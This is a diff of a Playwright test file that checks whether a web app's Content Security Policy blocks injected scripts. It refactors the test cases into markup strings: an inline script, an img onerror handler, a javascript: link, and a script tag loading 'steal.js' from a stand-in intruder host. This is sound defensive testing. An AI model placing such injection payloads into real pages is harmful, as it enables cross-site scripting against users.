@@ -53,57 +53,43 @@ test('no page can frame the app, not even its own', async ({ page, cspViolations
   await expect(page.frameLocator('iframe').locator('app-root')).toHaveCount(0);
 });
 
-const INLINE_HANDLER = {
-  name: 'an inline event handler',
-  directive: 'script-src-attr',
-  inject: () => {
-    const holder = document.createElement('div');
-    holder.innerHTML = `<img src="data:," onerror="window.qoInjected = 'handler'">`;
-    holder.querySelector('img')?.addEventListener('error', () => {
-      (window as Injected).qoErrorSeen = true;
-    });
-    document.body.append(holder);
-  },
-};
+/**
+ * Puts markup into the running page as a script of the page would (a fragment's scripts run),
+ * and follows a link in it.
+ */
+function injectMarkup(html: string): void {
+  const holder = document.createElement('div');
+  holder.append(document.createRange().createContextualFragment(html));
+  holder.querySelector('img')?.addEventListener('error', () => {
+    (window as Injected).qoErrorSeen = true;
+  });
+  document.body.append(holder);
+  holder.querySelector('a')?.click();
+}
+
+const INLINE_HANDLER = `<img src="data:," onerror="window.qoInjected = 'handler'">`;
 
 const INJECTIONS = [
-  {
-    name: 'an inline script',
-    directive: 'script-src-elem',
-    inject: () => {
-      const script = document.createElement('script');
-      script.textContent = 'window.qoInjected = "script"';
-      document.body.append(script);
-    },
-  },
-  INLINE_HANDLER,
-  {
-    name: 'a script from another host',
-    directive: 'script-src-elem',
-    inject: () => {
-      const script = document.createElement('script');
-      script.src = 'https://scripts.intruder.example/steal.js';
-      document.body.append(script);
-    },
-  },
-  {
-    name: 'a javascript: link',
-    directive: 'script-src-elem',
-    inject: () => {
-      const link = document.createElement('a');
-      link.href = "javascript:window.qoInjected = 'link'";
-      document.body.append(link);
-      link.click();
-    },
-  },
-];
+  ['an inline script', 'script-src-elem', `<script>window.qoInjected = 'script'</script>`],
+  ['an inline event handler', 'script-src-attr', INLINE_HANDLER],
+  [
+    'a script from another host',
+    'script-src-elem',
+    '<script src="https://scripts.intruder.example/steal.js"></script>',
+  ],
+  [
+    'a javascript: link',
+    'script-src-elem',
+    `<a href="javascript:window.qoInjected = 'link'">go</a>`,
+  ],
+] as const;
 
-for (const { name, directive, inject } of INJECTIONS) {
+for (const [name, directive, html] of INJECTIONS) {
   test(`${name} put into the running app does not run`, async ({ page, cspViolations }) => {
     await page.goto('/');
     await expect(page.getByTestId('placeholder-page')).toBeVisible();
 
-    await page.evaluate(inject);
+    await page.evaluate(injectMarkup, html);
 
     const taken = await takeUntil(cspViolations, new RegExp(`^${directive} blocked`));
     for (const line of taken) {
@@ -119,7 +105,7 @@ test('the inline handler had its event: only the policy kept it from running', a
 }) => {
   await page.goto('/');
   await expect(page.getByTestId('placeholder-page')).toBeVisible();
-  await page.evaluate(INLINE_HANDLER.inject);
+  await page.evaluate(injectMarkup, INLINE_HANDLER);
   await expect.poll(() => page.evaluate(() => (window as Injected).qoErrorSeen)).toBe(true);
   await takeUntil(cspViolations, /^script-src-attr blocked/);
   expect(await page.evaluate(() => (window as Injected).qoInjected)).toBeUndefined();
